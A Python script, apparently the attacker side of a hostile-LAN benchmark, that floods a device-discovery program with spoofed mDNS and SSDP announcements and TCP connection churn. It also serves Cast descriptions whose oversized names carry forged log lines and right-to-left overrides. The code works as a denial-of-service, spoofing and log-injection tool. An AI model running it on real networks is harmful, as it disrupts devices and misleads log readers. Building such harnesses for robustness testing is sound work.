#!/usr/bin/env python3
"""Floods for the hostile-LAN benchmark, run inside the benchmark's attacker
namespace until --lifetime seconds have passed or the process is ended; a
line "figures: ..." at the end says what was sent.

  announce   mDNS announcements of new _googlecast._tcp instance names, sent
             from port 5353 of the attackers' addresses to the program's
             address, port 5353, TTL 8 s: --rate a second whose address
             record is the TV's (--tv) and --rate a second whose address
             record is the program's own (--program)
  churn-get  --rate connections a second in all to --target, each asking
             --path once, reading the answer's first bytes and closing
  churn-junk the same, each sending 200 bytes that are no HTTP
  churn-bare the same, each connecting and closing at once
  misses     --connections connections an address to --target, each asking
             for paths that do not exist (--path and a new number each
             time; with --exact, --path itself), the next as soon as the
             answer came, without end; a connection the server closes is
             opened again at once, and one whose handshake is not answered
             within 3 s is given up and opened again
  flapname   20 Cast receivers over the addresses, announced to the
             program's address (--program) with a goodbye and a new
             announcement of each every --period seconds, whose description
             (http://<address>:8008/ssdp/device-desc.xml) has a friendly name
             of about 60 KB that holds a line break, a forged log line and a
             right-to-left override, and answers 404 (empty) every other
             7 seconds
  ssdpspoof  --rate SSDP NOTIFYs a second to the SSDP group, sent from the
             TV's address (--tv, which this namespace holds, as any host
             could forge it), each announcing a new renderer whose
             description is on one of the attackers' addresses

Each address has a process of its own (a churn --processes of them) and
sends its share of the rate; the misses share --processes processes among
all the addresses."""

import argparse
import errno
import http.server
import multiprocessing
import os
import selectors
import signal
import socket
import struct
import sys
import threading
import time


def name(text):
    out = b""
    for label in text.rstrip(".").split("."):
        out += bytes([len(label)]) + label.encode()
    return out + b"\0"


def record(owner, rtype, ttl, data, flush=False):
    rclass = 1 | (0x8000 if flush else 0)
    return name(owner) + struct.pack("!HHIH", rtype, rclass, ttl, len(data)) + data


def announcement(instance, host, address, ttl, uuid=None):
    service = "_googlecast._tcp.local"
    full = "%s.%s" % (instance, service)
    uuid = uuid or os.urandom(16).hex()
    txt = b"".join(bytes([len(item)]) + item for item in
                   [("id=%s" % uuid).encode(), b"md=Chromecast", ("fn=%s" % instance).encode()])
    answers = [record(service, 12, ttl, name(full)),
               record(full, 33, ttl, struct.pack("!HHH", 0, 0, 8009) + name(host), True),
               record(full, 16, ttl, txt, True),
               record(host, 1, ttl, socket.inet_aton(address), True)]
    return struct.pack("!HHHHHH", 0, 0x8400, 0, len(answers), 0, 0) + b"".join(answers)


class Figures:
    """One worker's counts, in its slots of an array the parent reads."""

    def __init__(self, counts, index):
        self.counts, self.base = counts, 3 * index

    def add(self, which):
        self.counts[self.base + which] += 1


SENT, ANSWERED, FAILED = 0, 1, 2


def paced(rate, deadline, send_one):
    """Calls send_one `rate` times a second until the deadline."""
    interval = 1.0 / rate if rate > 0 else 1.0
    due = time.time()
    while time.time() < deadline:
        send_one()
        due += interval
        wait = due - time.time()
        if wait > 0:
            time.sleep(wait)
        elif wait < -1:
            due = time.time()  # far behind: the rate is more than this process can send


def announce(index, address, args, deadline, figures):
    sock = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    sock.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
    sock.bind((address, 5353))
    share = 2.0 * args.rate / len(args.address)
    count = [0]

    def send_one():
        count[0] += 1
        number = "%d-%d" % (index, count[0])
        target = args.tv if count[0] % 2 else args.program
        packet = announcement("Flood %s" % number, "flood-%s.local" % number, target, 8)
        try:
            sock.sendto(packet, (args.program, 5353))
            figures.add(SENT)
        except OSError:
            figures.add(FAILED)

    paced(share, deadline, send_one)


def churn(index, address, args, deadline, figures):
    host, port = args.target.rsplit(":", 1)
    target = (host, int(port))
    share = float(args.rate) / (len(args.address) * args.processes)
    junk = b"\x16\x03\x01" + os.urandom(197)
    get = ("GET %s HTTP/1.1\r\nHost: %s\r\n\r\n" % (args.path, args.target)).encode()

    def send_one():
        sock = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
        sock.setsockopt(socket.SOL_SOCKET, socket.SO_LINGER, struct.pack("ii", 1, 0))
        sock.settimeout(2)
        try:
            sock.bind((address, 0))
            sock.connect(target)
            figures.add(SENT)
            if args.mode == "churn-get":
                sock.sendall(get)
                if sock.recv(64).startswith(b"HTTP/1."):
                    figures.add(ANSWERED)
            elif args.mode == "churn-junk":
                sock.sendall(junk)
        except OSError:
            figures.add(FAILED)
        finally:
            sock.close()

    paced(share, deadline, send_one)


MISS_COUNTS = ("asked", "answered", "opened", "closed", "unanswered")


def misses(addresses, args, deadline, counts, base):
    """Endless requests for what does not exist on --connections connections
    an address, all in one loop; counts in MISS_COUNTS order from `base`."""
    host, port = args.target.rsplit(":", 1)
    target = (host, int(port))
    selector = selectors.DefaultSelector()
    numbers = [0]
    retry = []  # addresses whose new connection could not even be started

    def add(which):
        counts[base + MISS_COUNTS.index(which)] += 1

    def ask(conn):
        numbers[0] += 1
        path = args.path if args.exact else "%s%d-%d" % (args.path, os.getpid(), numbers[0])
        request = "GET %s HTTP/1.1\r\nHost: %s\r\n\r\n" % (path, args.target)
        try:
            conn["sock"].send(request.encode())
            add("asked")
        except OSError:
            return False
        return True

    def open_one(address):
        sock = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
        sock.setblocking(False)
        sock.setsockopt(socket.SOL_SOCKET, socket.SO_LINGER, struct.pack("ii", 1, 0))
        try:
            sock.bind((address, 0))
            code = sock.connect_ex(target)
        except OSError:
            code = -1
        if code not in (0, errno.EINPROGRESS):
            sock.close()
            retry.append(address)
            return
        conn = {"sock": sock, "address": address, "since": time.time(), "connected": False, "buffer": b""}
        selector.register(sock, selectors.EVENT_WRITE, conn)

    def drop(conn, why):
        selector.unregister(conn["sock"])
        conn["sock"].close()
        add(why)
        open_one(conn["address"])

    for address in addresses:
        for _ in range(args.connections):
            open_one(address)
    last_check = time.time()
    while time.time() < deadline:
        for key, _ in selector.select(0.2):
            conn = key.data
            if not conn["connected"]:
                if conn["sock"].getsockopt(socket.SOL_SOCKET, socket.SO_ERROR):
                    drop(conn, "unanswered")
                    continue
                conn["connected"] = True
                add("opened")
                selector.modify(conn["sock"], selectors.EVENT_READ, conn)
                if not ask(conn):
                    drop(conn, "closed")
                continue
            try:
                data = conn["sock"].recv(65536)
            except OSError:
                data = b""
            if not data:
                drop(conn, "closed")
                continue
            buffer = conn["buffer"] + data
            ended = buffer.count(b"\r\n\r\n")
            conn["buffer"] = buffer[buffer.rfind(b"\r\n\r\n") + 4:] if ended else buffer[-3:]
            for _ in range(ended):
                add("answered")
            if ended and not ask(conn):
                drop(conn, "closed")
        if time.time() - last_check >= 0.5:
            last_check = time.time()
            again, retry[:] = retry[:], []
            for address in again:
                open_one(address)
            for key in list(selector.get_map().values()):
                conn = key.data
                if not conn["connected"] and time.time() - conn["since"] > 3:
                    drop(conn, "unanswered")


FORGED_LINE = "1999-12-31 23:59:59.000 corvanetv[1:1] CorvaneTV Linux SDK starting..."


class FlappingDescription(http.server.BaseHTTPRequestHandler):
    """Answers with a huge friendly name, or 404 with no body, 7 s each."""
    served = [0, 0]

    def do_GET(self):
        if int(time.time() / 7) % 2:
            self.served[1] += 1
            self.send_response(404)
            self.send_header("Content-Length", "0")
            self.end_headers()
            return
        self.served[0] += 1
        name = "Flap %s\n%s\n\u202e%s" % (self.client_address[0], FORGED_LINE, "x" * 60000)
        body = ('<?xml version="1.0"?><root><device><friendlyName>%s</friendlyName>'
                "<modelName>Chromecast</modelName><manufacturer>Google Inc.</manufacturer>"
                "<UDN>uuid:%s</UDN></device></root>" % (name, os.urandom(16).hex())).encode()
        self.send_response(200)
        self.send_header("Content-Type", "text/xml")
        self.send_header("Content-Length", str(len(body)))
        self.end_headers()
        self.wfile.write(body)

    def log_message(self, *_):
        pass


def flapname(args, deadline):
    for address in args.address:
        server = http.server.ThreadingHTTPServer((address, 8008), FlappingDescription)
        server.daemon_threads = True
        threading.Thread(target=server.serve_forever, daemon=True).start()
    sockets = {}
    for address in args.address:
        sock = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
        sock.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
        sock.bind((address, 5353))
        sockets[address] = sock
    receivers = [("Flap %02d" % i, "flap-%02d.local" % i, args.address[i % len(args.address)],
                  os.urandom(16).hex()) for i in range(20)]
    print("ready", flush=True)
    sent = rounds = 0
    goodbye = False
    while time.time() < deadline:
        for instance, host, address, uuid in receivers:
            packets = [announcement(instance, host, address, 120, uuid)]
            if goodbye:
                packets.insert(0, announcement(instance, host, address, 0, uuid))
            for packet in packets:
                try:
                    sockets[address].sendto(packet, (args.program, 5353))
                    sent += 1
                except OSError:
                    pass
            # The receivers' turns are spread over the period.
            time.sleep(args.period / len(receivers))
        goodbye = True
        rounds += 1
    served, refused = FlappingDescription.served
    print("figures: flapname sent %d announcements and goodbyes in %d rounds; descriptions: %d served, "
          "%d refused" % (sent, rounds, served, refused), flush=True)


def ssdpspoof(args, deadline):
    sock = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    sock.bind((args.tv, 0))
    sock.setsockopt(socket.IPPROTO_IP, socket.IP_MULTICAST_IF, socket.inet_aton(args.tv))
    sock.setsockopt(socket.IPPROTO_IP, socket.IP_MULTICAST_TTL, 2)
    figures = [0, 0]
    start = time.time()

    def send_one():
        uuid = "5b00f000-0000-4000-8000-%012x" % figures[0]
        host = args.address[figures[0] % len(args.address)]
        message = ("NOTIFY * HTTP/1.1\r\nHOST: 239.255.255.250:1900\r\nCACHE-CONTROL: max-age=1800\r\n"
                   "LOCATION: http://%s:49152/description.xml\r\nNT: upnp:rootdevice\r\n"
                   "NTS: ssdp:alive\r\nSERVER: Linux/6 UPnP/1.0 Bench/1\r\nUSN: uuid:%s::upnp:rootdevice"
                   "\r\n\r\n" % (host, uuid))
        try:
            sock.sendto(message.encode(), ("239.255.255.250", 1900))
            figures[0] += 1
        except OSError:
            figures[1] += 1

    def finish(*_):
        seconds = max(time.time() - start, 0.001)
        print("figures: ssdpspoof sent %d from %s (%.0f a second), %d failed" %
              (figures[0], args.tv, figures[0] / seconds, figures[1]), flush=True)
        sys.exit(0)

    signal.signal(signal.SIGTERM, finish)
    print("ready", flush=True)
    paced(args.rate, deadline, send_one)
    finish()


def worker(index, address, args, deadline, counts):
    signal.signal(signal.SIGTERM, lambda *_: os._exit(0))
    figures = Figures(counts, index)
    (announce if args.mode == "announce" else churn)(index, address, args, deadline, figures)


def main():
    parser = argparse.ArgumentParser()
    parser.add_argument("mode", choices=["announce", "churn-get", "churn-junk", "churn-bare", "flapname",
                                         "ssdpspoof", "misses"])
    parser.add_argument("--address", required=True, action="append", help="a source address (repeatable)")
    parser.add_argument("--target", default="", help="host:port of the attacked server (churn)")
    parser.add_argument("--path", default="/", help="the path asked for by churn-get")
    parser.add_argument("--tv", default="", help="the TV's address (announce, ssdpspoof)")
    parser.add_argument("--program", default="", help="the program's address (announce)")
    parser.add_argument("--rate", type=float, default=15)
    parser.add_argument("--lifetime", type=float, default=60)
    parser.add_argument("--processes", type=int, default=4,
                        help="processes an address (churn), processes in all (misses)")
    parser.add_argument("--connections", type=int, default=2, help="connections an address (misses)")
    parser.add_argument("--exact", action="store_true", help="ask --path itself each time (misses)")
    parser.add_argument("--period", type=float, default=10, help="seconds between announcements (flapname)")
    args = parser.parse_args()
    deadline = time.time() + args.lifetime
    if args.mode == "ssdpspoof":
        ssdpspoof(args, deadline)
        return
    if args.mode == "flapname":
        signal.signal(signal.SIGTERM, lambda *_: sys.exit(0))
        try:
            flapname(args, deadline)
        except SystemExit:
            served, refused = FlappingDescription.served
            print("figures: flapname ended; descriptions: %d served, %d refused" % (served, refused), flush=True)
        return
    if args.mode == "misses":
        run_misses(args, deadline)
        return
    # Churns wait for each connection: several processes an address keep the rate.
    per_address = 1 if args.mode == "announce" else args.processes
    sources = [a for a in args.address for _ in range(per_address)]
    counts = multiprocessing.Array("q", 3 * len(sources), lock=False)
    workers = [multiprocessing.Process(target=worker, args=(i, a, args, deadline, counts))
               for i, a in enumerate(sources)]

    def summary(seconds):
        sent, answered, failed = (sum(counts[i::3]) for i in range(3))
        return "figures: %s sent %d (%.0f a second), %d answered, %d failed" % (
            args.mode, sent, sent / seconds, answered, failed)

    supervise(workers, deadline, summary)


def supervise(workers, deadline, summary):
    """Starts the worker processes, says "ready", and ends them at the
    deadline or at SIGTERM, printing summary(seconds run)."""
    start = time.time()
    for process in workers:
        process.start()
    print("ready", flush=True)

    def finish(*_):
        for process in workers:
            if process.is_alive():
                os.kill(process.pid, signal.SIGTERM)
        for process in workers:
            process.join(3)
        print(summary(max(time.time() - start, 0.001)), flush=True)
        sys.exit(0)

    signal.signal(signal.SIGTERM, finish)
    while time.time() < deadline and any(p.is_alive() for p in workers):
        time.sleep(0.2)
    finish()


def run_misses(args, deadline):
    shares = [args.address[i::args.processes] for i in range(args.processes)]
    shares = [share for share in shares if share]
    counts = multiprocessing.Array("q", len(MISS_COUNTS) * len(shares), lock=False)

    def work(index, share):
        signal.signal(signal.SIGTERM, lambda *_: os._exit(0))
        misses(share, args, deadline, counts, len(MISS_COUNTS) * index)

    def summary(seconds):
        total = {name: sum(counts[i::len(MISS_COUNTS)]) for i, name in enumerate(MISS_COUNTS)}
        return ("figures: misses from %d addresses, %d connections each: %d asked, %d answered (%.0f a second); "
                "%d connections opened, %d closed by the server (%.0f a second), %d handshakes unanswered in 3 s" %
                (len(args.address), args.connections, total["asked"], total["answered"], total["answered"] / seconds,
                 total["opened"], total["closed"], total["closed"] / seconds, total["unanswered"]))

    supervise([multiprocessing.Process(target=work, args=(i, share)) for i, share in enumerate(shares)],
              deadline, summary)


if __name__ == "__main__":
    main()
